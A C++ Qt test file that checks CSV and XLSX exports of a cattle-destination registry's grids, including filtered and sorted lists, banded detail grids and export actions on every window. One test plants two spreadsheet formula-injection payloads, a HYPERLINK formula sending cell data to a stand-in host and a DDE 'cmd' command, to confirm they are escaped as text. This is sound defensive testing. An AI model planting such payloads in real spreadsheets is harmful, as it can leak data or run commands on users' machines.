// The grids of the registry's windows exported as the user reaches it: the list under a filter and
// a sort, with a hidden and a moved column, to CSV and XLSX; a description typed as a formula; the
// detail window's banded grids as readers we did not write see them; the export's actions on
// every grid of the list, detail, change-log and lookup windows.
#include "export_checks.h"
#include "fixture_detalhe.h"
#include "fixture_lista.h"
#include "data/memory_table.h"
#include "data/sql_dataset.h"
#include "radio_group.h"
#include "suite_main.h"
#include "tf_destino_abate_detalhe_log.h"
#include "tf_filtro_global2.h"
#include "tf_pesquisa_global.h"
#include "ui/data_grid.h"
#include "ui/grid_export.h"
#include "ui/speed_button.h"
#include <QAction>
#include <QHeaderView>
#include <QJsonArray>
#include <QJsonObject>
#include <QTableView>
#include <QTemporaryDir>
#include <QTest>

// The suite's own namespace: the suites of an executable are compiled a few to a unit.
namespace tst_destino_abate_exportacao {

using namespace kalvo;
using namespace kalvo::test;

namespace {

// Three inactive origins with their deactivation stamps: the list shows its date column for them.
QStringList inativaTresOrigens(ListaDestinos& s)
{
    data::Query q(s.session.connection(),
                  "SELECT ID_DESTINO_ABATE FROM kalvo_pec.destino_abate WHERE TIPO_DESTINO = 'P' AND ATIVO = 1 "
                  "ORDER BY ID_DESTINO_ABATE");
    q.open();
    QList<double> ids;
    for (q.first(); !q.eof() && ids.size() < 3; q.next()) ids << q.field(0).asFloat();
    const QList<QDateTime> quando = {QDateTime(QDate(2025, 2, 3), QTime(0, 0)), QDateTime(QDate(2024, 12, 31), QTime(0, 0)),
                                     QDateTime(QDate(2025, 7, 14), QTime(0, 0))};
    for (int i = 0; i < ids.size(); ++i)
        s.session.exec("UPDATE kalvo_pec.destino_abate SET ATIVO = 0, DATA_DESATIVACAO = :p1, USUARIO_DESATIVACAO = 'ANA' "
                       "WHERE ID_DESTINO_ABATE = :p2",
                       {quando.at(i), ids.at(i)});
    QStringList siglas;
    data::Query ordem(s.session.connection(), "SELECT SIGLA FROM kalvo_pec.destino_abate WHERE TIPO_DESTINO = 'P' "
                                              "AND ATIVO = 0 ORDER BY DESCRICAO");
    ordem.open();
    for (ordem.first(); !ordem.eof(); ordem.next()) siglas << ordem.field(0).asString();
    return siglas;
}

// The filter dialog of the list with one criterion, confirmed as the user does.
void filtra(ListaDestinos& s, const QString& campo, const QString& valor)
{
    QTimer::singleShot(0, &s.lista, [&] {
        auto* dialog = s.lista.findChild<framework::TF_FiltroGlobal2*>();
        QVERIFY(dialog);
        data::MemoryTable& c = dialog->Q_Criterio();
        c.append();
        c.fieldByName("CONECTOR").setAsString("E");
        c.fieldByName("CAMPO").setAsString(campo);
        c.fieldByName("OPERADOR").setAsString("IGUAL");
        c.fieldByName("VALOR1").setAsString(valor);
        c.post();
        dialog->B_OK1Click();
    });
    s.lista.B_Filtro->click();
}

// Every table view inside the window has the export installed, with both actions.
void verificaGrades(QWidget& window, QStringList& semExportacao, int& grades)
{
    for (QTableView* view : window.findChildren<QTableView*>()) {
        ++grades;
        const bool ok = ui::GridExport::of(view) && view->findChild<QAction*>("actExportarCsv")
                        && view->findChild<QAction*>("actExportarXlsx");
        if (!ok) semExportacao << window.objectName() + "/" + view->objectName();
    }
}

} // namespace

class TestDestinoAbateExportacao : public QObject {
    Q_OBJECT
private slots:
    // A Brazilian workstation: the list separator is the semicolon.
    void initTestCase() { QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil)); }

    void theListAsItShows()
    {
        ListaDestinos s;
        const QStringList siglas = inativaTresOrigens(s);
        QVERIFY(siglas.size() >= 3);
        s.lista.grbTipo->button(2)->click();
        s.lista.rdgSituacao->button(1)->click();
        filtra(s, "TIPO_DESTINO", "P");
        QVERIFY(s.lista.MainTable.sql().contains("/* Clausula WHERE */"));
        ui::DataGrid& grid = *s.lista.DBGrid1;
        QHeaderView* header = grid.horizontalHeader();
        QTest::mouseClick(header->viewport(), Qt::LeftButton, {},
                          QPoint(header->sectionViewportPosition(1) + 5, header->height() / 2));   // by description
        grid.setColumnVisible(2, false);          // the kind hidden
        header->moveSection(4, 0);                // the deactivation date first

        // What the grid shows, row by row, in the order its columns are seen.
        const QList<int> shown = {4, 0, 1, 3};
        QStringList linhas;
        QStringList titulos;
        for (int c : shown) titulos << grid.model()->headerData(c, Qt::Horizontal).toString();
        linhas << titulos.join(';');
        QStringList siglasListadas;
        for (int r = 0; r < grid.model()->rowCount(); ++r) {
            QStringList campos;
            for (int c : shown) campos << grid.model()->index(r, c).data().toString();
            linhas << campos.join(';');
            siglasListadas << grid.model()->index(r, 0).data().toString();
        }
        QCOMPARE(siglasListadas, siglas);
        QVERIFY(!grid.model()->index(0, 4).data().toString().isEmpty());

        QTemporaryDir dir;
        const QString csv = dir.filePath("destinos.csv");
        bool seen = false;
        withFileDialog(csv, [&] { grid.findChild<QAction*>("actExportarCsv")->trigger(); }, seen);
        QVERIFY(seen);
        QCOMPARE(readFile(csv), "\xEF\xBB\xBF" + (linhas.join("\r\n") + "\r\n").toUtf8());

        const QString xlsx = dir.filePath("destinos.xlsx");
        withFileDialog(xlsx, [&] { grid.findChild<QAction*>("actExportarXlsx")->trigger(); }, seen);
        QVERIFY(seen);
        const QString sheet = unzipped(xlsx, "xl/worksheets/sheet1.xml");
        QVERIFY(sheet.contains("state=\"frozen\""));
        QCOMPARE(sheet.count("<row "), siglas.size() + 1);
        QVERIFY(cellXml(sheet, "A1").contains(titulos.at(0)));
        for (int r = 0; r < siglas.size(); ++r) {
            const QString data = cellXml(sheet, QStringLiteral("A%1").arg(r + 2));
            QVERIFY2(data.contains("<v>") && !data.contains(" t=\"") && data.contains(" s=\""), qPrintable(data));
            QVERIFY(cellXml(sheet, QStringLiteral("B%1").arg(r + 2)).contains(siglas.at(r)));
        }
        // 2024-12-31 is the spreadsheet's day 45657: the earliest stamp, as a date.
        QVERIFY(sheet.contains("<v>45657</v>"));
        QVERIFY(s.errors.isEmpty());
    }

    // A description a plant's login typed as a formula stays text in the list's CSV: Python's
    // csv module reads it behind an apostrophe, and nothing in the file starts like a formula.
    void aFormulaTypedStaysText()
    {
        ListaDestinos s;
        const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x.example/?d=\"&B3,\"Mercado Interno\")");
        const QString command = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
        data::Query q(s.session.connection(), "SELECT ID_DESTINO_ABATE FROM kalvo_pec.destino_abate WHERE TIPO_DESTINO = 'D' "
                                              "AND ATIVO = 1 ORDER BY ID_DESTINO_ABATE");
        q.open();
        QList<double> ids;
        for (q.first(); !q.eof() && ids.size() < 2; q.next()) ids << q.field(0).asFloat();
        QCOMPARE(ids.size(), 2);
        s.session.exec("UPDATE kalvo_pec.destino_abate SET DESCRICAO = :p1 WHERE ID_DESTINO_ABATE = :p2", {hyperlink, ids.at(0)});
        s.session.exec("UPDATE kalvo_pec.destino_abate SET DESCRICAO = :p1 WHERE ID_DESTINO_ABATE = :p2", {command, ids.at(1)});
        s.posicionaEm(ids.at(0));

        ui::DataGrid& grid = *s.lista.DBGrid1;
        QCOMPARE(grid.model()->headerData(1, Qt::Horizontal).toString(), QStringLiteral("Descrição"));
        QTemporaryDir dir;
        const QString csv = dir.filePath("destinos.csv");
        QVERIFY(ui::GridExport::of(&grid)->exportTo(csv, ui::ExportFormat::Csv));
        const QJsonObject expected{{"separator", ";"},
                                   {"decimal", ","},
                                   {"includes", QJsonArray{QJsonArray{1, u'\'' + hyperlink}, QJsonArray{1, u'\'' + command}}}};
        const QString says = readerSays(QStringLiteral(KALVO_READERS_DIR "/check_csv.py"), csv, expected);
        QVERIFY2(says.isEmpty(), qPrintable(says));
        QVERIFY(s.errors.isEmpty());
    }

    // The detail window's banded grids as readers we did not write see them. openpyxl: the Chile
    // classification on a sheet named after its tab, its three bands merged over their columns
    // above the columns' captions, both rows frozen, its weights as numbers under "#,##0.00".
    // Python's csv module: the permitted origins with each column under its band.
    void theBandedGridsAsSpreadsheetsReadThem()
    {
        DetalheScreens s;
        const double origem = s.firstOfKind(QStringLiteral("P"));
        s.session.exec("DELETE FROM kalvo_pec.destino_abate_class_carcaca WHERE id_destino_abate = :p1", {origem});
        s.session.exec("INSERT INTO kalvo_pec.destino_abate_class_carcaca (ID_DESTINO_ABATE_CLASS_CARCACA, ID_DESTINO_ABATE, "
                       "ID_IDADE, SEXO, PESO_INICIAL, PESO_FINAL, CLASSIFICACAO_PESO, CLASSIFICACAO_IDADE_SEXO) "
                       "VALUES (9100, :p1, 3, 'F', 1180.5, 2220.25, 'C', 'V')",
                       {origem});
        QTemporaryDir dir;
        const QString xlsx = dir.filePath("chile.xlsx");
        bool written = false;
        QVERIFY(s.openExisting(origem, [&] {
            s.detail.PageControl1->setCurrentWidget(s.detail.TabSheet1);
            s.detail.PageControl2->setCurrentWidget(s.detail.tabChile);
            written = ui::GridExport::of(s.detail.grdClassificacaoChileDBBandedTableView1)->exportTo(xlsx, ui::ExportFormat::Xlsx);
        }));
        QVERIFY(written);
        const auto cell = [](const char* type, const QJsonValue& value, const char* format = nullptr) {
            QJsonObject c{{"type", type}, {"value", value}};
            if (format) c.insert("format", format);
            return c;
        };
        const QJsonObject cells{
            {"A1", cell("s", "Classificação por Idade e Sexo")}, {"E1", cell("s", "Classificação por Peso")},
            {"H1", cell("s", "Classificação por Qualidade")},    {"D2", cell("s", "Classificação")},
            {"E2", cell("s", "Inicial")},                        {"G2", cell("s", "Classificação")},
            {"C3", cell("s", "Fêmea")},                          {"E3", cell("n", 1180.5, "#,##0.00")},
            {"F3", cell("n", 2220.25, "#,##0.00")},
        };
        const QJsonObject chile{{"sheet", "Classificação Chile"},
                                {"freeze", "A3"},
                                {"merged", QJsonArray{"A1:D1", "E1:G1", "H1:J1"}},
                                {"rows", 3},
                                {"cells", cells}};
        const QString chileSays = readerSays(QStringLiteral(KALVO_READERS_DIR "/check_xlsx.py"), xlsx, chile);
        QVERIFY2(chileSays.isEmpty(), qPrintable(chileSays));

        const QString csv = dir.filePath("habilitacoes.csv");
        written = false;
        QVERIFY(s.openExisting(s.destinationWithOrigins(), [&] {
            s.detail.PageControl1->setCurrentWidget(s.detail.tbProcedencia);
            written = ui::GridExport::of(s.detail.cxProcedenciaDBBandedTableView1)->exportTo(csv, ui::ExportFormat::Csv);
        }));
        QVERIFY(written);
        const QJsonObject origens{
            {"separator", ";"},
            {"decimal", ","},
            {"header", QJsonArray{"Habilitação – Sigla", "Habilitação – Descrição", "Permitir", "Classificação Chile – Exige",
                                  "Classificação Chile – Classificações Permitidas"}}};
        const QString origensSays = readerSays(QStringLiteral(KALVO_READERS_DIR "/check_csv.py"), csv, origens);
        QVERIFY2(origensSays.isEmpty(), qPrintable(origensSays));
        QVERIFY(s.errors.isEmpty());
    }

    void everyGridOffersTheExport()
    {
        ListaDestinos s;
        QStringList semExportacao;
        int grades = 0;
        verificaGrades(s.lista, semExportacao, grades);
        constexpr double kOrigem = 20;   // an origin of the demo with control-point abbreviations
        s.posicionaEm(kOrigem);
        bool log = false;
        QVERIFY(s.noDetalhe(s.lista.B_Altera, [&](TF_DestinoAbateDetalhe& d) {
            verificaGrades(d, semExportacao, grades);
            log = whileModal([&] { d.b_log->click(); }, [&](QWidget& modal) {
                verificaGrades(modal, semExportacao, grades);
                if (auto* w = qobject_cast<TF_DestinoAbateDetalheLog*>(&modal)) w->B_Sair->click();
            });
        }));
        QVERIFY(log);
        TF_PesquisaGlobal5 pesquisa;
        verificaGrades(pesquisa, semExportacao, grades);
        QVERIFY(grades >= 7);   // list, origins, Chile, countries, abbreviations, log, lookup
        QVERIFY2(semExportacao.isEmpty(), qPrintable(semExportacao.join(", ")));
        QVERIFY(s.errors.isEmpty());
    }
};

KALVO_TEST_SUITE(TestDestinoAbateExportacao)

} // namespace tst_destino_abate_exportacao

#include "tst_destino_abate_exportacao.moc"
